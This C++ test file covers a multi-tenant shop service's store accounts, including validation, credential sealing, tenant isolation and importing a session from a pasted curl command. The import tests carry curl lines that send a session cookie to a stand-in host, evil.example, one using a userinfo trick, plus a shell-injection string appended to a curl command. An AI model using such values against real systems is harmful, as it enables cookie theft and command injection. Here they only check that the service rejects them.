// A tenant's stores: the rules of their fields, sealed credentials, tenant scoping and the sign-in state.
#include <filesystem>
#include <set>

#include <iostream>
#include <sstream>

#include "channels/stores.h"
#include "fixture.h"

namespace qc::test {
namespace {

// Stores are created and edited over HTTP by a merchant of tenant t_xinghe, whose five demo stores
// have fixed ids such as st_xh_px. control() plays the outside world, moving the clock, ending a
// session or taking the login machine offline, and store() then reads how the list answers.
// everything() collects what was written to the database, for the tests that search it for
// credentials.
class Stores : public ServiceTest {
 protected:
  Reply patch(Client& c, const std::string& path, const json& body) {
    return c.send("PATCH", path, body.dump(), "application/json");
  }
  // Fetches the list anew on each call, so it shows the state after the last request. It returns a
  // null json when the signed-in tenant has no store with that id.
  json store(Client& c, const std::string& id) {
    const Reply r = c.get("/api/v1/channel-accounts");
    for (auto& s : r.body["items"])
      if (s["id"] == id) return s;
    return json();
  }
  // The operation log and the sealed columns in one text, so that one search covers each place a
  // credential could have been stored.
  std::string everything() {
    std::string all;
    sql([&](store::Db& db) {
      auto st = store::query(db, "SELECT action || ' ' || detail FROM operation_log");
      while (st.executeStep()) all += st.getColumn(0).getString() + "\n";
      auto s2 = store::query(db, "SELECT login_account_sealed || password_sealed || session_sealed FROM channel_accounts");
      while (s2.executeStep()) all += s2.getColumn(0).getString() + "\n";
    });
    return all;
  }
  // A failed assertion here ends only this helper; the test is marked as failed but goes on.
  void control(const std::string& path, const json& body) {
    auto r = client().postJson("/__test" + path, body);
    ASSERT_LT(r.status, 300) << path << ": " << r.raw;
  }
};

// A valid body in which extra replaces whole top-level keys: a distribution passed in is taken as
// it stands, not merged field by field.
json pangxie(json extra = json::object()) {
  json b = {{"channelCode", "pangxie"}, {"accountType", "merchant"}, {"notes", "测试店"}};
  b.update(extra);
  return b;
}
json dist(json extra) { return {{"distribution", extra}}; }

TEST_F(Stores, StoreBodiesAgainstTheRules) {
  auto m = signedIn("merchant");
  struct Case {
    const char* what;
    json body;
    int status;
  };
  // The end lies before the start, so the window would run past midnight.
  const json window = json::array({{{"start", "22:00"}, {"end", "09:00"}}});
  // The six windows are half-hour slots, 00:00 to 00:30 up to 05:00 to 05:30. Each is well formed
  // and none overlap, so only their number can be refused.
  json six = json::array(), eleven = json::array();
  for (int i = 0; i < 6; ++i) six.push_back({{"start", "0" + std::to_string(i) + ":00"}, {"end", "0" + std::to_string(i) + ":30"}});
  for (int i = 0; i < 11; ++i) eleven.push_back({{"min", std::to_string(i * 10)}, {"max", ""}, {"ratio", 100}, {"markup", "0"}});
  // Most refused rows differ from a valid body in one field. A markup may be negative but a band's
  // minimum may not; a band's maximum must be above its minimum, so 50 to 50 is refused; and a
  // time needs two digits for the hour, so "9:00" is refused.
  const Case cases[] = {
      {"phone ok", pangxie({{"sellerPhone", "+86-13800138000"}}), 201},
      {"phone letters", pangxie({{"sellerPhone", "138abc00"}}), 422},
      {"phone short", pangxie({{"sellerPhone", "1234"}}), 422},
      {"qq ok", pangxie({{"contactQq", "10001"}}), 201},
      {"qq leading zero", pangxie({{"contactQq", "01234567"}}), 422},
      {"qq long", pangxie({{"contactQq", "1234567890123"}}), 422},
      {"wechat ok", pangxie({{"contactWechat", "wx_shop-1"}}), 201},
      {"wechat short", pangxie({{"contactWechat", "wx1"}}), 422},
      {"wechat dot", pangxie({{"contactWechat", "wx.shop"}}), 422},
      {"sub ok", pangxie({{"subAccountId", "sub_01"}}), 201},
      {"sub space", pangxie({{"subAccountId", "sub 01"}}), 422},
      {"personal with sub", pangxie({{"accountType", "personal"}, {"subAccountId", "sub_01"}}), 422},
      {"personal", pangxie({{"accountType", "personal"}}), 201},
      {"panzhi personal", {{"channelCode", "panzhi"}, {"accountType", "personal"}}, 422},
      {"panzhi", {{"channelCode", "panzhi"}}, 201},
      {"other platform", {{"channelCode", "qiyu"}}, 422},
      {"no platform", json::object(), 422},
      {"window across midnight", pangxie(dist({{"renovateWindows", window}})), 422},
      {"six windows", pangxie(dist({{"renovateWindows", six}})), 422},
      {"no window", pangxie(dist({{"renovateWindows", json::array()}})), 422},
      {"bad time", pangxie(dist({{"renovateWindows", json::array({{{"start", "9:00"}, {"end", "10:00"}}})}})), 422},
      {"eleven bands", pangxie(dist({{"priceRanges", eleven}})), 422},
      {"negative markup", pangxie(dist({{"markup", "-5"}})), 201},
      {"band minimum negative", pangxie(dist({{"priceRanges", json::array({{{"min", "-5"}, {"max", ""}, {"ratio", 100}, {"markup", "0"}}})}})), 422},
      {"band max not above min", pangxie(dist({{"priceRanges", json::array({{{"min", "50"}, {"max", "50"}, {"ratio", 100}, {"markup", "0"}}})}})), 422},
      {"ratio zero", pangxie(dist({{"ratio", 0}})), 422},
      {"interval too long", pangxie(dist({{"intervalSeconds", 601}})), 422},
      {"name too long", pangxie({{"storeName", std::string(51 * 3, 'a')}}), 422},
      {"password too long", pangxie({{"password", std::string(65, 'p')}}), 422},
  };
  // The rows answered 201 really create stores, several of them on one platform: stores have no
  // limit of one per platform, unlike sync accounts.
  for (const auto& k : cases) {
    auto r = m.postJson("/api/v1/channel-accounts", k.body);
    EXPECT_EQ(r.status, k.status) << k.what << ": " << r.raw;
    if (k.status == 422) expectError(r, 422, "VALIDATION_ERROR");
  }
  auto made = m.postJson("/api/v1/channel-accounts", pangxie(dist({{"markup", "-5"}, {"priceRanges", json::array({{{"min", "0"}, {"max", "100.5"}, {"ratio", 90}, {"markup", "2"}}})}})));
  ASSERT_EQ(made.status, 201);
  // Money is answered as text with two decimals: "-5" becomes "-5.00" and "100.5" becomes
  // "100.50". The ratio stays a plain number.
  EXPECT_EQ(made.body["distribution"]["markup"], "-5.00");
  EXPECT_EQ(made.body["distribution"]["priceRanges"][0], (json{{"min", "0.00"}, {"max", "100.50"}, {"ratio", 90}, {"markup", "2.00"}}));
  // Not sent in the body above, so this is the default.
  EXPECT_EQ(made.body["distribution"]["intervalSeconds"], 3);
  EXPECT_EQ(made.body["connectionStatus"], "unverified");
}

TEST_F(Stores, CredentialsAreSealedAndNeverAnswered) {
  auto m = signedIn("merchant");
  auto made = m.postJson("/api/v1/channel-accounts", pangxie({{"loginAccount", "shop-login-77"}, {"password", "Sh0p pass!"}}));
  ASSERT_EQ(made.status, 201) << made.raw;
  EXPECT_EQ(made.body["loginAccountMasked"], "sho****77");
  EXPECT_EQ(made.body["credentialBound"], true);
  const std::string id = made.body["id"];
  // a blank password keeps the saved one
  auto edited = patch(m, "/api/v1/channel-accounts/" + id, {{"password", ""}, {"notes", "改名"}});
  // Still bound after an empty password was sent: an edit form can leave the field blank without
  // wiping what is saved.
  EXPECT_EQ(edited.body["credentialBound"], true);
  const std::string list = m.get("/api/v1/channel-accounts").raw;
  // Covers the answers to create, edit and list, and then the log and the sealed columns.
  for (const std::string& s : {made.raw, edited.raw, list, everything()}) {
    EXPECT_EQ(s.find("shop-login-77"), std::string::npos);
    EXPECT_EQ(s.find("Sh0p pass!"), std::string::npos);
  }
}

TEST_F(Stores, ADisabledPlatformTakesNoNewOrEnabledStores) {
  auto op = signedIn("operator");
  auto m = signedIn("merchant");
  ASSERT_EQ(op.send("PATCH", "/api/v1/saas/channels/panzhi", json{{"enabled", false}}.dump(), "application/json").status, 200);
  expectError(m.postJson("/api/v1/channel-accounts", {{"channelCode", "panzhi"}}), 409, "CHANNEL_DISABLED");
  // Enabling an existing store is refused like creating one, since either would put a store to
  // work on a disabled platform.
  expectError(patch(m, "/api/v1/channel-accounts/st_xh_pz2", {{"enabled", true}}), 409, "CHANNEL_DISABLED");
  // its stores show the platform as disabled and keep their sign-in for when it returns
  EXPECT_EQ(store(m, "st_xh_pz")["channelEnabled"], false);
  // The platform's switch is kept apart from the store's own state: the sign-in still reads
  // verified while channelEnabled is false.
  EXPECT_EQ(store(m, "st_xh_pz")["connectionStatus"], "verified");
  // A sync is refused because of the platform, although the store is signed in; the code is the
  // same as for a store that is itself disabled.
  expectError(m.postJson("/api/v1/account-sync/stores/st_xh_pz/sync", json::object()), 409, "STORE_DISABLED");
  // A store cannot move to another platform once it is created.
  expectError(patch(m, "/api/v1/channel-accounts/st_xh_px", {{"channelCode", "panzhi"}}), 422, "VALIDATION_ERROR");
}

TEST_F(Stores, DisablingOrChangingTheIdentityClearsTheSignIn) {
  auto m = signedIn("merchant");
  auto off = patch(m, "/api/v1/channel-accounts/st_xh_px", {{"enabled", false}});
  ASSERT_EQ(off.status, 200) << off.raw;
  EXPECT_EQ(off.body["connectionStatus"], "unverified");
  // Disabling ends the sign-in but keeps the platform's user id. Changing the account type, as
  // below, clears both, since the id belonged to the former identity.
  EXPECT_EQ(off.body["externalUserId"], "PX100201");
  auto personal = patch(m, "/api/v1/channel-accounts/st_xh_px2", {{"accountType", "merchant"}});
  EXPECT_EQ(personal.body["connectionStatus"], "unverified");
  EXPECT_EQ(personal.body["externalUserId"], "");
}

TEST_F(Stores, DeleteIsRefusedWhileListingsPointAtTheStore) {
  auto m = signedIn("merchant");
  int linked = 0;
  sql([&](store::Db& db) {
    auto st = store::query(db, "SELECT COUNT(*) FROM game_account_listings WHERE store_id = 'st_xh_px'");
    st.executeStep();
    linked = static_cast<int>(st.getColumn(0).getInt64());
  });
  // Without a listing on the store the 409 below would have no cause, so the demo data is checked
  // first.
  ASSERT_GT(linked, 0) << "the demo listings of 星河旗舰店 point at it";
  expectError(m.send("DELETE", "/api/v1/channel-accounts/st_xh_px"), 409, "STORE_IN_USE");
  // This store has no listings and can go. The inventory sync test below finds the same store
  // refused once it has a sync record.
  EXPECT_EQ(m.send("DELETE", "/api/v1/channel-accounts/st_xh_px3").status, 204);
  expectError(m.send("DELETE", "/api/v1/channel-accounts/st_xh_px3"), 404, "NOT_FOUND");
}

TEST_F(Stores, AnotherTenantsStoreCanBeNeitherReadNorChanged) {
  auto other = signedIn("multi");
  // This user belongs to more than one tenant; the call switches the session to t_yunfan, and
  // later requests are answered for that one.
  ASSERT_EQ(other.postJson("/api/v1/auth/tenant", {{"tenantId", "t_yunfan"}}).status, 200);
  const Reply theirs = other.get("/api/v1/channel-accounts");
  ASSERT_EQ(theirs.status, 200);
  for (auto& s : theirs.body["items"]) EXPECT_NE(s["id"], "st_xh_px");
  // The answer is 404 and not 403, so another tenant does not learn that the id exists.
  expectError(patch(other, "/api/v1/channel-accounts/st_xh_px", {{"notes", "x"}}), 404, "NOT_FOUND");
  // Its own tenant can delete this store, as the test above shows, so here it is the tenant that
  // makes it not found.
  expectError(other.send("DELETE", "/api/v1/channel-accounts/st_xh_px3"), 404, "NOT_FOUND");
  expectError(signedIn("clerk").postJson("/api/v1/channel-accounts", pangxie()), 403, "FORBIDDEN");
}

TEST_F(Stores, ListFiltersByKeywordAndPlatform) {
  auto m = signedIn("merchant");
  auto all = m.get("/api/v1/channel-accounts");
  ASSERT_EQ(all.status, 200) << all.raw;
  EXPECT_EQ(all.body["total"], 5);
  EXPECT_EQ(m.get("/api/v1/channel-accounts?channelCode=panzhi").body["total"], 2);
  EXPECT_EQ(m.get("/api/v1/channel-accounts?keyword=%E4%B8%AA%E4%BA%BA").body["total"], 1);  // 个人
  // The keyword also matches part of the platform's user id: PX1002 finds PX100201.
  EXPECT_EQ(m.get("/api/v1/channel-accounts?keyword=PX1002").body["total"], 1);
  // %25 is an encoded percent sign. It has to be matched as a plain character; as a LIKE wildcard
  // it would return all five stores.
  EXPECT_EQ(m.get("/api/v1/channel-accounts?keyword=%25").body["total"], 0);
}

TEST_F(Stores, AnExpiredSessionIsFoundOnceAndCountedAsAToDo) {
  auto m = signedIn("merchant");
  auto todo = [&] {
    const Reply r = m.get("/api/v1/workbench/todos");
    for (auto& t : r.body["todos"])
      if (t["key"] == "storeExpired") return t["count"].get<int>();
    // -1 means the entry is missing from the list, which keeps it apart from a count of 0.
    return -1;
  };
  EXPECT_EQ(todo(), 1);  // the demo's personal store
  control("/stores/session", {{"tenantId", "t_xinghe"}, {"storeId", "st_xh_px"}, {"outcome", "expire"}});
  // The session has ended, but the service has not looked yet, so the store still reads verified.
  EXPECT_EQ(store(m, "st_xh_px")["connectionStatus"], "verified");
  // Four minutes is longer than the default check interval of three, so a check falls due.
  control("/clock", {{"advanceSeconds", 4 * 60}});
  EXPECT_EQ(store(m, "st_xh_px")["connectionStatus"], "expired");
  EXPECT_EQ(todo(), 2);
  // Another check comes due for a store already marked expired; it must not record the event a
  // second time.
  control("/clock", {{"advanceSeconds", 4 * 60}});
  int found = 0;
  sql([&](store::Db& db) {
    auto st = store::query(db, "SELECT COUNT(*) FROM store_session_events WHERE store_id = 'st_xh_px' AND event = '巡检失效'");
    st.executeStep();
    found = static_cast<int>(st.getColumn(0).getInt64());
  });
  EXPECT_EQ(found, 1);
  control("/stores/session", {{"tenantId", "t_xinghe"}, {"storeId", "st_xh_px"}, {"outcome", "signIn"}});
  // A new sign-in lifts the store out of expired, and the to-do falls back to the demo's one.
  EXPECT_EQ(store(m, "st_xh_px")["connectionStatus"], "verified");
  EXPECT_EQ(todo(), 1);
}

}  // namespace
}  // namespace qc::test

namespace qc::test {
namespace {

TEST_F(Stores, ARenamedStoreShowsItsNewNameOnItsListings) {
  auto m = signedIn("merchant");
  // Collects the names that listings show for this store. A listing left with the old name would
  // appear as a second element and fail the comparison.
  auto names = [&] {
    std::set<std::string> out;
    const Reply r = m.get("/api/v1/game-accounts?pageSize=200");
    for (auto& a : r.body["items"])
      for (auto& l : a.value("channelStates", json::array()))
        if (l.value("storeId", "") == "st_xh_px") out.insert(l["storeName"].get<std::string>());
    return out;
  };
  EXPECT_EQ(names(), (std::set<std::string>{"星河旗舰店"}));
  ASSERT_EQ(patch(m, "/api/v1/channel-accounts/st_xh_px", {{"storeName", "星河一号店"}}).status, 200);
  EXPECT_EQ(names(), (std::set<std::string>{"星河一号店"}));
}

}  // namespace
}  // namespace qc::test

namespace qc::test {
namespace {

TEST_F(Stores, ASessionImportReadsOnlyTheCookieAndChecksItAtThePlatform) {
  auto m = signedIn("merchant");
  // The platform simulation issues a real cookie for px_555, and that id is what an accepted
  // import must report.
  const Reply issued = client().postJson("/__test/platform-cookie", {{"channelCode", "pangxie"}, {"externalUserId", "px_555"}});
  ASSERT_EQ(issued.status, 200) << issued.raw;
  const std::string cookie = issued.body["cookie"];
  const std::string site = "https://www.pangxie.example/api/user";
  auto body = [](const std::string& curl, bool dry) {
    // The blanks around the store name are deliberate; the import at the end must have trimmed
    // them.
    return json{{"channelCode", "pangxie"}, {"accountType", "merchant"}, {"curl", curl}, {"dryRun", dry}, {"storeName", " 导入店 "}};
  };
  struct Case {
    const char* what;
    std::string curl;
    int status;
  };
  // The accepted rows vary quoting, option names and line breaks, since browsers and people write
  // the command differently. Text before an @ in an address is user information, so that row's
  // host is the part after it. In the last row the text after the quoted cookie is ignored, and
  // the import still succeeds.
  const Case cases[] = {
      {"cookie header", "curl '" + site + "' -H 'Accept: */*' -H 'Cookie: " + cookie + "' --compressed", 200},
      {"-b", "curl \"" + site + "\" \\\n  -b \"" + cookie + "\"", 200},
      {"--url and --cookie", "curl -X GET --url " + site + " --cookie '" + cookie + "'", 200},
      {"another host", "curl 'https://evil.example/x' -H 'Cookie: " + cookie + "'", 422},
      {"user info before the host", "curl 'https://www.pangxie.example@evil.example/' -b '" + cookie + "'", 422},
      {"no cookie", "curl '" + site + "' -H 'Accept: */*'", 422},
      {"a cookie the platform never issued", "curl '" + site + "' -b 'sid=made-up'", 422},
      {"not curl", "wget " + site, 422},
      {"shell metacharacters", "curl '" + site + "' -b '" + cookie + "'; touch /tmp/qc-pwned $(id) `id`", 200},
  };
  for (const auto& k : cases) {
    auto r = m.postJson("/api/v1/channel-accounts/session-import", body(k.curl, true));
    // A dry run answers 200 with the user found; the real import below answers 201.
    EXPECT_EQ(r.status, k.status) << k.what << ": " << r.raw;
    if (k.status == 200) EXPECT_EQ(r.body["externalUserId"], "px_555") << k.what;
    else expectError(r, 422, "VALIDATION_ERROR");
  }
  // The file would exist if the pasted text had ever reached a shell; it is only parsed.
  EXPECT_FALSE(std::filesystem::exists("/tmp/qc-pwned"));
  // the dry runs stored nothing
  EXPECT_EQ(m.get("/api/v1/channel-accounts").body["total"], 5);

  // The first row again, now without the dry run.
  auto made = m.postJson("/api/v1/channel-accounts/session-import", body(cases[0].curl, false));
  ASSERT_EQ(made.status, 201) << made.raw;
  EXPECT_EQ(made.body["storeName"], "导入店");
  const json s = store(m, made.body["id"]);
  // An imported session was checked at the platform, so the store is verified at once, where a
  // store created by form begins unverified.
  EXPECT_EQ(s["connectionStatus"], "verified");
  EXPECT_EQ(s["externalUserId"], "px_555");
  // Looks for 24 characters from inside the cookie, so that a copy stored without its beginning or
  // end would be found as well.
  EXPECT_EQ(everything().find(cookie.substr(4, 24)), std::string::npos);
  EXPECT_EQ(m.get("/api/v1/channel-accounts").raw.find(cookie.substr(4, 24)), std::string::npos);
}

}  // namespace
}  // namespace qc::test

namespace qc::test {
namespace {

TEST_F(Stores, TheSearchFindsTheTenantsOwnStores) {
  // Returns the labels of the stores group; the vector stays empty if the answer has no such
  // group.
  auto hits = [](Client& c) {
    std::vector<std::string> labels;
    const Reply r = c.get("/api/v1/search?q=%E6%97%97%E8%88%B0");  // 旗舰
    EXPECT_EQ(r.status, 200) << r.raw;
    for (auto& g : r.body["groups"])
      if (g["id"] == "stores")
        for (auto& i : g["items"]) labels.push_back(i["label"]);
    return labels;
  };
  auto m = signedIn("merchant");
  EXPECT_EQ(hits(m), (std::vector<std::string>{"星河旗舰店"}));
  auto other = signedIn("multi");
  ASSERT_EQ(other.postJson("/api/v1/auth/tenant", {{"tenantId", "t_yunfan"}}).status, 200);
  // The same words find nothing for the other tenant.
  EXPECT_TRUE(hits(other).empty());
}

}  // namespace
}  // namespace qc::test

namespace qc::test {
namespace {

TEST_F(Stores, AnInventorySyncRunsOncePerIntervalAndOnlyOnTheTenantsSignedInStores) {
  auto m = signedIn("merchant");
  auto list = m.get("/api/v1/account-sync/stores");
  ASSERT_EQ(list.status, 200) << list.raw;
  EXPECT_EQ(list.body["items"].size(), 5u);
  // Guards against the sealed columns being passed through into the answer.
  EXPECT_EQ(list.raw.find("sealed"), std::string::npos);

  auto first = m.postJson("/api/v1/account-sync/stores/st_xh_px/sync", json::object());
  ASSERT_EQ(first.status, 201) << first.raw;
  EXPECT_EQ(first.body["status"], "排队");
  auto again = m.postJson("/api/v1/account-sync/stores/st_xh_px/sync", json::object());
  expectError(again, 409, "SYNC_TOO_SOON");
  // The first number is the interval and the second the wait that is left; they are equal because
  // the clock has not been moved since the first sync.
  EXPECT_EQ(again.body["message"], "20 分钟内只能同步一次，请 20 分钟后再试");
  for (auto& s : m.get("/api/v1/account-sync/stores").body["items"])
    if (s["id"] == "st_xh_px") EXPECT_EQ(s["syncStatus"], "排队");
  expectError(m.postJson("/api/v1/account-sync/stores/st_xh_px3/sync", json::object()), 409, "STORE_NOT_SIGNED_IN");
  expectError(m.postJson("/api/v1/account-sync/stores/st_xh_pz2/sync", json::object()), 409, "STORE_DISABLED");
  // a store with sync records is kept
  control("/stores/session", {{"tenantId", "t_xinghe"}, {"storeId", "st_xh_px3"}, {"outcome", "signIn"}});
  // It was refused above for lack of a sign-in, so the session control signs it in first. The sync
  // then leaves the record that blocks the delete.
  ASSERT_EQ(m.postJson("/api/v1/account-sync/stores/st_xh_px3/sync", json::object()).status, 201);
  expectError(m.send("DELETE", "/api/v1/channel-accounts/st_xh_px3"), 409, "STORE_IN_USE");

  // Exactly one interval is enough: the next sync is allowed once the 20 minutes are up.
  control("/clock", {{"advanceSeconds", 20 * 60}});
  EXPECT_EQ(m.postJson("/api/v1/account-sync/stores/st_xh_px/sync", json::object()).status, 201);

  auto other = signedIn("multi");
  ASSERT_EQ(other.postJson("/api/v1/auth/tenant", {{"tenantId", "t_yunfan"}}).status, 200);
  expectError(other.postJson("/api/v1/account-sync/stores/st_xh_pz/sync", json::object()), 404, "NOT_FOUND");
  expectError(signedIn("clerk").get("/api/v1/account-sync/stores"), 403, "FORBIDDEN");
}

}  // namespace
}  // namespace qc::test

namespace qc::test {
namespace {

// The simulated login machine of a normal run, stepped by hand here (the test control keeps it idle).
TEST_F(Stores, TheLoginMachineSignsANewStoreInBySteps) {
  auto m = signedIn("merchant");
  auto made = m.postJson("/api/v1/channel-accounts", pangxie());
  ASSERT_EQ(made.status, 201) << made.raw;
  const std::string id = made.body["id"];
  // Taken once after the store is made; each step is given a time relative to it, so the test does
  // not depend on how long the requests take.
  const auto t0 = svc().app().clock().now();
  const std::string key = svc().app().credentialKey();
  // Runs the script once as if the time were at, without moving the service's clock.
  auto step = [&](std::int64_t at) { sql([&](store::Db& db) { channels::runSignInScript(db, at, key); }); };
  struct Case {
    std::int64_t after;
    const char* status;
  };
  // At 0 s the script leaves the store as it is, at 3 and 4 s it is connecting, and at 7 s it is
  // signed in.
  for (const Case k : {Case{0, "unverified"}, Case{3, "connecting"}, Case{4, "connecting"}, Case{7, "verified"}}) {
    step(t0 + k.after);
    EXPECT_EQ(store(m, id)["connectionStatus"], k.status) << "after " << k.after << " s";
  }
  EXPECT_FALSE(store(m, id)["externalUserId"].get<std::string>().empty());
  // the demo's waiting stores are left as they are; an offline machine signs nothing in
  EXPECT_EQ(store(m, "st_xh_px3")["connectionStatus"], "unverified");
  control("/login-machine", {{"tenantId", "t_xinghe"}, {"online", false}});
  // Disabling clears the sign-in and enabling asks for a new one, which now has to wait for a
  // machine that is offline.
  ASSERT_EQ(patch(m, "/api/v1/channel-accounts/" + id, {{"enabled", false}}).status, 200);
  ASSERT_EQ(patch(m, "/api/v1/channel-accounts/" + id, {{"enabled", true}}).status, 200);
  // 100 s is far beyond the 7 s a sign-in took above, so only the offline machine can hold it
  // back.
  step(t0 + 100);
  EXPECT_EQ(store(m, id)["connectionStatus"], "unverified");
  control("/login-machine", {{"tenantId", "t_xinghe"}, {"online", true}});
  // The same time as the step before, so only the machine's state differs. One run is enough to
  // finish the sign-in.
  step(t0 + 100);
  EXPECT_EQ(store(m, id)["connectionStatus"], "verified") << "re-enabled, it waited for the machine";
}

// Whatever the service writes to its log while stores are saved, refused and imported.
TEST_F(Stores, NoCredentialReachesAnAnswerOrALogLine) {
  std::ostringstream log;
  // Sends the service's log lines into a string; the former buffer is kept to be put back.
  auto* was = std::cerr.rdbuf(log.rdbuf());
  auto m = signedIn("merchant");
  const std::string issued = client().postJson("/__test/platform-cookie", {{"channelCode", "panzhi"}}).body["cookie"];
  const std::string site = "https://www.panzhi.example/api/user";
  // Braced lists are evaluated from left to right, so the two reads at the end already include the
  // stores made before them. In between are refusals for a password of 71 characters, a bad
  // contact number and a foreign host, since an error message could repeat its input.
  std::vector<Reply> answers = {
      m.postJson("/api/v1/channel-accounts", {{"channelCode", "panzhi"}, {"loginAccount", "13912345678"}, {"password", "pz-Secret-9"}}),
      m.postJson("/api/v1/channel-accounts", {{"channelCode", "panzhi"}, {"loginAccount", "13912345678"}, {"password", "pz-Secret-9" + std::string(60, 'x')}}),
      m.postJson("/api/v1/channel-accounts", {{"channelCode", "panzhi"}, {"loginAccount", "13912345678"}, {"contactQq", "0"}, {"password", "pz-Secret-9"}}),
      m.postJson("/api/v1/channel-accounts/session-import", {{"channelCode", "panzhi"}, {"curl", "curl '" + site + "' -b '" + issued + "'"}, {"dryRun", false}, {"loginAccount", "13912345678"}}),
      m.postJson("/api/v1/channel-accounts/session-import", {{"channelCode", "panzhi"}, {"curl", "curl 'https://evil.example/' -b '" + issued + "'"}, {"dryRun", true}}),
      m.get("/api/v1/channel-accounts"),
      m.get("/api/v1/account-sync/stores"),
  };
  // Has to happen before log is destroyed, or std::cerr would go on writing to a buffer that no
  // longer exists.
  std::cerr.rdbuf(was);
  // The two saves must have worked; otherwise the searches below would look through places where
  // nothing was ever stored.
  ASSERT_EQ(answers[0].status, 201) << answers[0].raw;
  ASSERT_EQ(answers[3].status, 201) << answers[3].raw;
  const std::string token = issued.substr(4, 24);
  std::vector<std::string> places = {log.str(), everything()};
  for (auto& a : answers) places.push_back(a.raw);
  // Checks each secret against each text: the captured log, the database and every answer. A
  // failure prints only the first 300 characters of the text.
  for (const auto& text : places)
    for (const std::string secret : {std::string("13912345678"), std::string("pz-Secret-9"), token})
      EXPECT_EQ(text.find(secret), std::string::npos) << secret << " in: " << text.substr(0, 300);
}

TEST_F(Stores, AnotherTenantsStoreCanBeNeitherSyncedNorImportedInto) {
  auto other = signedIn("multi");
  ASSERT_EQ(other.postJson("/api/v1/auth/tenant", {{"tenantId", "t_yunfan"}}).status, 200);
  for (const char* id : {"st_xh_px", "st_xh_pz"}) {
    expectError(other.postJson(std::string("/api/v1/account-sync/stores/") + id + "/sync", json::object()), 404, "NOT_FOUND");
    expectError(patch(other, std::string("/api/v1/channel-accounts/") + id, {{"enabled", false}}), 404, "NOT_FOUND");
  }
  // rfind with position 0 matches only at the start, so a result of 0 would mean an id of the
  // other tenant.
  for (auto& s : other.get("/api/v1/account-sync/stores").body["items"]) EXPECT_NE(s["id"].get<std::string>().rfind("st_xh", 0), 0u);
  auto m = signedIn("merchant");
  // Read by the owner: the refused patch has changed nothing.
  EXPECT_EQ(store(m, "st_xh_px")["enabled"], true);
}

}  // namespace
}  // namespace qc::test
